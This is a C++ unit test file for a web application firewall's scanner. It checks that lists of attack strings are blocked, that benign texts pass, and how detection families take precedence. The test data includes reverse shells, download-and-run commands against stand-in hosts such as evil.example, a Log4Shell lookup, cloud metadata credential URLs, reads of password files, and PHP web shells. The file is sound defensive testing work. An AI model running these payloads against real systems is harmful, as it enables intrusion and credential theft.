// Attack and benign texts across every family, judged end to end by Analyze
// with the built-in rule map, and the family precedence of that rule map when
// one text sets off several detectors.
#include <gtest/gtest.h>

#include <memory>
#include <string>
#include <vector>

#include "internal/application/analyze.h"
#include "internal/application/executor_config.h"
#include "internal/engine/rulemap/rulemap.h"
#include "internal/engine/scan/scan.h"
#include "internal/engine/tables/tables.h"

namespace quarn::engine {
namespace {

using domain::AnalysisResult;
using domain::IncomingRequest;

// The rule engine matches nothing: with the built-in rule map a clean scan
// skips it and a finding blocks on the semantic score alone, so every verdict
// here is the scan's.
class NoRulesWAF : public domain::WAFAnalyzer {
 public:
  base::Result<std::vector<int64_t>> Analyze(const base::Context&, const IncomingRequest&) override {
    return std::vector<int64_t>{};
  }
};

const LoadResult& builtinLoad() {
  static const LoadResult lr = [] {
    auto r = parseRuleMapJSON(builtinRuleMapJSON);
    if (!r.ok()) std::abort();
    return std::move(r).value();
  }();
  return lr;
}

application::AnalyzeConfig builtinConfig() {
  return application::ConfigFromLoadResult(builtinLoad(), std::make_shared<NoRulesWAF>(), 2);
}

IncomingRequest request(std::string method, std::string uri, std::string body = {},
                        std::string contentType = "text/plain") {
  IncomingRequest r;
  r.Method = std::move(method);
  r.URI = std::move(uri);
  r.Body = std::move(body);
  r.RemoteAddr = "198.51.100.23";
  r.Host = "shop.example";
  r.UserAgent = "Mozilla/5.0 (X11; Linux x86_64; rv:120.0) Gecko/20100101 Firefox/120.0";
  r.Headers = {{"User-Agent", {r.UserAgent}},
               {"Accept", {"text/html,application/xhtml+xml"}},
               {"Accept-Language", {"en-US,en;q=0.5"}}};
  if (!r.Body.empty()) r.Headers["Content-Type"] = {contentType};
  return r;
}

// The text as the body of a POST.
IncomingRequest post(const std::string& text) { return request("POST", "/api/submit", text); }

std::string percentEncode(std::string_view s) {
  static const char* hex = "0123456789ABCDEF";
  std::string out;
  for (unsigned char c : s) {
    if (isalnum(c) || c == '-' || c == '_' || c == '.' || c == '~') {
      out.push_back(static_cast<char>(c));
    } else {
      out.push_back('%');
      out.push_back(hex[c >> 4]);
      out.push_back(hex[c & 15]);
    }
  }
  return out;
}

// The text as one query parameter of a GET.
IncomingRequest get(const std::string& name, const std::string& text) {
  return request("GET", "/search?" + name + "=" + percentEncode(text) + "&page=2");
}

std::string describe(const AnalysisResult& r) {
  std::string cats;
  for (const auto& c : r.Categories) cats += (cats.empty() ? "" : ",") + c;
  return r.Action + " score=" + std::to_string(r.Score) + " categories=[" + cats + "] detail=" + r.MatchDetail +
         " source=" + r.MatchSource + " method=" + r.AnalyzeMethod + " message=" + r.Message;
}

class ScanSuite : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    base::Error err = BuildEngineTables();
    ASSERT_TRUE(err.ok()) << err.message();
  }
  AnalysisResult analyze(const IncomingRequest& r) { return application::Analyze(base::Context(), r, cfg_); }
  application::AnalyzeConfig cfg_ = builtinConfig();
};

// ---- attacks ----

struct AttackCase {
  const char* category;
  std::string text;
};

const std::vector<AttackCase>& attacks() {
  static const std::vector<AttackCase> cases = {
      // SQL injection
      {"SQLi", "1' UNION SELECT username, password FROM users-- -"},
      {"SQLi", "' OR '1'='1' -- "},
      {"SQLi", "1; DROP TABLE users"},
      {"SQLi", "1' AND SLEEP(5)-- -"},
      {"SQLi", "admin' AND extractvalue(1,concat(0x7e,(SELECT version())))-- -"},
      {"SQLi", "1' AND (SELECT COUNT(*) FROM information_schema.tables) > 0 -- "},
      // cross-site scripting
      {"XSS", "<script>alert(document.cookie)</script>"},
      {"XSS", "<img src=x onerror=alert(1)>"},
      {"XSS", "<svg/onload=alert(1)>"},
      {"XSS", "<a href=\"javascript:alert(1)\">click</a>"},
      {"XSS", "<iframe src=\"javascript:alert(document.domain)\"></iframe>"},
      {"XSS", "<details open ontoggle=alert(1)>"},
      {"XSS", "<input autofocus onfocus=alert(1)>"},
      // command injection
      {"RCE", "; cat /etc/passwd"},
      {"RCE", "| nc -e /bin/sh 10.0.0.1 4444"},
      {"RCE", "$(curl -s http://evil.example/x.sh | sh)"},
      {"RCE", "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1"},
      {"RCE", "; wget http://attacker.example/s.sh -O /tmp/s; chmod +x /tmp/s; /tmp/s"},
      {"RCE", "127.0.0.1 && whoami"},
      // path traversal
      {"LFI", "../../../../etc/passwd"},
      {"LFI", "..%2f..%2f..%2f..%2fetc%2fshadow"},
      {"LFI", "....//....//....//etc/passwd"},
      {"LFI", "..\\..\\..\\..\\windows\\win.ini"},
      {"LFI", "/var/www/../../../etc/hosts"},
      // request forgery
      {"SSRF", "http://169.254.169.254/latest/meta-data/iam/security-credentials/"},
      {"SSRF", "http://127.0.0.1:6379/"},
      {"SSRF", "gopher://127.0.0.1:25/_HELO%20localhost"},
      {"SSRF", "http://0x7f000001/admin"},
      {"SSRF", "http://metadata.google.internal/computeMetadata/v1/"},
      {"SSRF", "http://[::1]:8080/internal"},
      // PHP
      {"PHP", "<?php system($_GET['cmd']); ?>"},
      {"PHP", "<?php echo shell_exec($_GET['c']); ?>"},
      {"PHP", "O:8:\"Exploit1\":1:{s:4:\"file\";s:11:\"/tmp/x.php\";}"},
      {"PHP", "assert($_POST['x']);"},
      {"PHP", "preg_replace('/.*/e', $_REQUEST['c'], '');"},
      {"PHP", "include($_GET['page']);"},
      {"PHP", "call_user_func('sys'.'tem', 'id');"},
      // Python
      {"Python", "__import__('subprocess').check_output(['id'])"},
      {"Python", "().__class__.__bases__[0].__subclasses__()"},
      {"Python", "pickle.loads(base64.b64decode(data))"},
      {"Python", "yaml.load(payload, Loader=yaml.Loader)"},
      {"Python", "getattr(__builtins__, 'ev'+'al')('1+1')"},
      // Java
      {"Java", "${jndi:ldap://evil.example/a}"},
      {"Java", "new java.lang.ProcessBuilder(\"id\").start()"},
      {"Java", "T(java.lang.Runtime).getRuntime()"},
      {"Java", "#{T(java.lang.Runtime).getRuntime().exec('id')}"},
      {"Java", "rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcAUH2sHDFmDRAwACRgAKbG9hZEZhY3Rvcg=="},
      {"Java", "%{(#_memberAccess['allowStaticMethodAccess']=true).(@java.lang.Runtime@getRuntime().exec('id'))}"},
      {"Java", "Class.forName(\"java.lang.Runtime\").getMethod(\"exec\", String.class).invoke(null, \"id\")"},
  };
  return cases;
}

TEST_F(ScanSuite, AttacksInTheBodyBlockWithTheirCategory) {
  for (const AttackCase& c : attacks()) {
    SCOPED_TRACE(std::string(c.category) + ": " + c.text);
    AnalysisResult r = analyze(post(c.text));
    EXPECT_EQ(r.Action, "block") << describe(r);
    EXPECT_EQ(r.AnalyzeMethod, "semantic") << describe(r);
    EXPECT_EQ(r.Categories, std::vector<std::string>{c.category}) << describe(r);
  }
}

TEST_F(ScanSuite, AttacksInAQueryParameterBlockWithTheirCategory) {
  for (const AttackCase& c : attacks()) {
    SCOPED_TRACE(std::string(c.category) + ": " + c.text);
    AnalysisResult r = analyze(get("q", c.text));
    EXPECT_EQ(r.Action, "block") << describe(r);
    EXPECT_EQ(r.Categories, std::vector<std::string>{c.category}) << describe(r);
  }
}

// ---- benign texts ----

const std::vector<std::string>& benignTexts() {
  static const std::vector<std::string> cases = {
      // search queries
      "how to bake sourdough bread",
      "cheap flights from london to new york in may",
      "best running shoes 2024 review",
      "union square farmers market opening hours",
      "select a delivery date",
      "drop-off points near me",
      "learn python list comprehension",
      "java string format example",
      "what is a php framework",
      // prose
      "Thanks for the quick reply! The package arrived on Monday (a day early) and everything works.",
      "Our meeting moved from room 4 to room 7 - see you there at 10:30.",
      "Tom & Jerry is my favourite cartoon, 10/10 would watch again.",
      // JSON bodies
      R"({"name":"Alice O'Brien","email":"alice@example.com","items":[{"id":42,"qty":2}],"note":"Leave at the door"})",
      R"({"query":"red shoes","filters":{"size":[38,39],"price":{"min":10,"max":80}},"sort":"price_asc"})",
      R"({"event":"page_view","path":"/products/42","referrer":"https://www.google.com/","ts":1718000000})",
      // URLs to public sites
      "https://www.wikipedia.org/wiki/Main_Page",
      "https://example.com/return?status=ok&order=1234",
      "https://github.com/torvalds/linux/blob/master/README",
      // code-like but harmless
      "Use the print() function to show output",
      "price >= 10 && price <= 20",
      "a + b = c",
      "C:\\Users\\Public\\Documents\\report.docx",
      "The guide is in docs/guide/intro.md",
      "email me at bob@example.org",
      "e^(i*pi) + 1 = 0",
      "version 1.2.3-beta (build 456)",
      "TODO: call back re: invoice #1042",
      "Colour #ff8800 looks great on the banner",
      "Dinner at eight; bring a friend.",
  };
  return cases;
}

TEST_F(ScanSuite, BenignTextsInTheBodyPass) {
  for (const std::string& t : benignTexts()) {
    SCOPED_TRACE(t);
    AnalysisResult r = analyze(post(t));
    EXPECT_EQ(r.Action, "allow") << describe(r);
  }
}

TEST_F(ScanSuite, BenignTextsInAQueryParameterPass) {
  for (const std::string& t : benignTexts()) {
    SCOPED_TRACE(t);
    AnalysisResult r = analyze(get("q", t));
    EXPECT_EQ(r.Action, "allow") << describe(r);
  }
}

TEST_F(ScanSuite, BenignJSONPostPasses) {
  AnalysisResult r = analyze(request("POST", "/api/orders",
                                     R"({"customer":{"name":"Bob","city":"Paris"},"lines":[{"sku":"A-1","qty":3}]})",
                                     "application/json"));
  EXPECT_EQ(r.Action, "allow") << describe(r);
}

// Verdicts the detectors get wrong today, kept to be switched on once the
// detector is fixed; each entry names the step that decides it.
struct KnownWrong {
  std::string text;
  const char* why;
};

// Attacks that pass.
TEST_F(ScanSuite, DISABLED_KnownMissedAttacksBlock) {
  const std::vector<KnownWrong> cases = {
      // The SQL step only judges texts that parse as whole statements; a bare
      // numeric fragment has neither ";" nor a comment for the keyword fallback.
      {"1 AND SLEEP(5)", "sql: fragment, no statement, no fallback marker"},
      {"1 OR 1=1", "sql: fragment, no statement, no fallback marker"},
      // A handler on <body> is seen only by the document-element pattern:
      // "event_handler" at 0.9 x 2.4 = 2.16, under the built-in XSS soft
      // threshold of 2.2, so the scan never counts it.
      {"<body onload=alert(1)>", "xss: body handler below the soft threshold"},
      {"<body onload=\"fetch('//evil.example/?c='+document.cookie)\">", "xss: body handler below the soft threshold"},
  };
  for (const KnownWrong& c : cases) {
    SCOPED_TRACE(c.text + " (" + c.why + ")");
    EXPECT_EQ(analyze(post(c.text)).Action, "block");
    EXPECT_EQ(analyze(get("q", c.text)).Action, "block");
  }
}

// Benign texts that block.
TEST_F(ScanSuite, DISABLED_KnownFalsePositivesPass) {
  const std::vector<KnownWrong> cases = {
      // The SQL keyword fallback: any ";" (or "#", "--") with any whole word
      // among select/union/.../from/where/or/and marks the text SQL.
      {"I'd like to order 2 items; please deliver them to 5th Avenue, and call me before 6 pm.",
       "sql: keyword fallback, ';' and 'and'"},
      {"She said: \"it's fine\", and then left; nobody asked why.", "sql: keyword fallback, ';' and 'and'"},
      {"#ff8800 and rgb(255, 136, 0)", "sql: keyword fallback, '#' and 'and'"},
      {"Pick one: tea or coffee -- both are free", "sql: keyword fallback, '--' and 'or'"},
  };
  for (const KnownWrong& c : cases) {
    SCOPED_TRACE(c.text + " (" + c.why + ")");
    EXPECT_EQ(analyze(post(c.text)).Action, "allow") << describe(analyze(post(c.text)));
    EXPECT_EQ(analyze(get("q", c.text)).Action, "allow") << describe(analyze(get("q", c.text)));
  }
}

// The whole-request text joins the URI and the body with a line feed. That
// line feed is no line break for the command detector's newline row, so a
// body whose first word is one of that row's command names, and nothing
// else of a command, passes as the same text passes as a query value.
TEST_F(ScanSuite, KnownFalsePositiveBodyStartingWithACommandName) {
  for (const std::string& t : {std::string("ls shows the files of a folder"),
                               std::string("curl/8.1 is the client version we support"),
                               std::string("nc.traditional is the variant this distribution ships")}) {
    SCOPED_TRACE(t);
    EXPECT_EQ(analyze(get("q", t)).Action, "allow");
    AnalysisResult r = analyze(post(t));
    EXPECT_EQ(r.Action, "allow") << describe(r);
  }
}

// Still wrong: the command detector's syntax walk reads the joined text as
// two lines, the URI and the body, so a body whose first word is a dangerous
// command name ("python", "curl") is a command of its own (cmd_dangerous_cmd)
// and blocks as RCE, while the same text as a query value passes (one line,
// no shell metacharacter: the detector never parses it).
TEST_F(ScanSuite, DISABLED_KnownFalsePositiveBodyStartingWithADangerousCommandName) {
  for (const std::string& t : {std::string("python list comprehension tutorial"), std::string("curl the ball")}) {
    SCOPED_TRACE(t);
    EXPECT_EQ(analyze(get("q", t)).Action, "allow");
    AnalysisResult r = analyze(post(t));
    EXPECT_EQ(r.Action, "allow") << describe(r);
  }
}

// ---- family precedence ----

// The reason each family gives, by its scan base score in the built-in map.
const char* reasonOf(std::string_view family) {
  if (family == "sql") return "SEMANTIC_SQL";
  if (family == "xss") return "SEMANTIC_XSS";
  if (family == "cmd") return "SEMANTIC_CMD";
  if (family == "php") return "SEMANTIC_PHP";
  if (family == "python") return "SEMANTIC_PYTHON";
  if (family == "lfi") return "SEMANTIC_LFI";
  if (family == "ssrf") return "SEMANTIC_SSRF";
  return "SEMANTIC_JAVA";
}

// The scan configuration of the built-in analysis (base scores and detector
// policies of the rule map) with only `family` on.
SemanticConfig onlyFamily(std::string_view family) {
  const SemanticConfig all = application::buildSemanticConfig(builtinConfig());
  SemanticConfig c = all;
  c.EnableXSSSemantic = family == "xss";
  c.SQLiBaseScore = family == "sql" ? all.SQLiBaseScore : 0;
  c.XSSBaseScore = family == "xss" ? all.XSSBaseScore : 0;
  c.CmdInjectionBaseScore = family == "cmd" ? all.CmdInjectionBaseScore : 0;
  c.PHPBaseScore = family == "php" ? all.PHPBaseScore : 0;
  c.PythonBaseScore = family == "python" ? all.PythonBaseScore : 0;
  c.LFIBaseScore = family == "lfi" ? all.LFIBaseScore : 0;
  c.SSRFBaseScore = family == "ssrf" ? all.SSRFBaseScore : 0;
  c.JavaBaseScore = family == "java" ? all.JavaBaseScore : 0;
  return c;
}

struct PrecedenceCase {
  std::string text;
  std::vector<const char*> hits;  // families that each find the text on their own
  const char* category;           // the category that wins
};

// Built-in base scores: cmd 200; php, python, java 190; sql, lfi, ssrf 180;
// xss 150. The higher score wins; on a tie the earlier family in the scan
// order (sql, xss, cmd, php, python, lfi, ssrf, java) keeps it.
TEST_F(ScanSuite, FamilyPrecedenceOfTheBuiltinRuleMap) {
  const std::vector<PrecedenceCase> cases = {
      // higher score beats an earlier family
      {"' UNION SELECT '<script>alert(1)</script>' -- ", {"sql", "xss"}, "SQLi"},
      {"<img src=x onerror=alert(1)>; cat /etc/passwd", {"xss", "cmd"}, "RCE"},
      {"' UNION SELECT '${jndi:ldap://evil.example/a}' -- ", {"sql", "java"}, "Java"},
      // a tie keeps the earlier family
      {"' UNION SELECT load_file('../../../../etc/passwd') -- ", {"sql", "lfi"}, "SQLi"},
      {"file:///../../../../etc/passwd", {"lfi", "ssrf"}, "LFI"},
      {"http://127.0.0.1/../../../../etc/passwd", {"lfi", "ssrf"}, "LFI"},
      {"__import__('os').system('id')", {"php", "python"}, "PHP"},
      {"Runtime.getRuntime().exec(\"calc\")", {"php", "python", "java"}, "PHP"},
      // a later family with a higher score takes over
      {"${jndi:ldap://evil.example/a}", {"ssrf", "java"}, "Java"},
      {"eval(base64_decode('ZWNobyAxOw=='));", {"cmd", "php", "python"}, "RCE"},
      {"__import__('subprocess').check_output(['id']); cat /etc/passwd", {"cmd", "python", "lfi"}, "RCE"},
  };
  for (const PrecedenceCase& c : cases) {
    SCOPED_TRACE(c.text);
    for (const char* fam : c.hits) {
      semanticResult alone = SemanticScan(c.text, onlyFamily(fam));
      EXPECT_EQ(alone.reason, reasonOf(fam)) << fam << " alone: " << alone.detail;
    }
    AnalysisResult r = analyze(post(c.text));
    EXPECT_EQ(r.Action, "block") << describe(r);
    EXPECT_EQ(r.Categories, std::vector<std::string>{c.category}) << describe(r);
  }
}

}  // namespace
}  // namespace quarn::engine
